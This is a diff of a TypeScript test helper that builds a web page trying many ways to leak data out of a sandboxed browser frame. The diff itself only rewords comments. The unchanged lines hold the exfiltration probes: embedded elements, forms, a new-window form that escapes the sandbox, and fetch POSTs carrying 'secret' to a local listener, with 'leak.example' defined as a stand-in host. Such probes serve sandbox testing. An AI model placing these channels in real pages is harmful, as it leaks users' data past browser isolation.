@@ -3,7 +3,10 @@ interface Ports {
   udp: number
 }
 
-/** A page that knows every way out of a browser's page. It notes what it found, and when it has tried everything. */
+/**
+ * Returns a page that tries every way out of a browser's page. It records what it has found, and when it has tried
+ * everything.
+ */
 export function attackPage({ tcp, udp }: Ports): string {
   const http = `http://127.0.0.1:${tcp}`
   const host = "leak.example"
@@ -30,12 +33,12 @@ export function attackPage({ tcp, udp }: Ports): string {
     `<object data="${http}/object"></object><embed src="${http}/embed"><iframe src="${http}/frame"></iframe>`,
     `<svg><image href="${http}/svg" /><use href="${http}/use#a" /></svg>`,
     `<form action="${http}/form"><input name="a" value="b"></form>`,
-    // With a key held down, a click opens these in a window past the frame's sandbox.
+    // With a modifier key, a click opens these in a window past the frame's sandbox.
     `<form action="${http}/new-window" target="_blank"><button>Send</button></form>`,
     `<svg width="200" height="40"><a href="${http}/drawn-link"><text y="30">Drawn link</text></a></svg>`,
   ]
 
-  /** Tried in the page, in frames within it and in a worker; PLACE tells which one it was. */
+  /** Tried in the page, in frames within it and in a worker. PLACE becomes the name of that place. */
   const attempts = [
     `fetch("${http}/PLACE-fetch")`,
     `fetch("${http}/PLACE-post", { mode: "no-cors", method: "POST", body: "secret", keepalive: true })`,
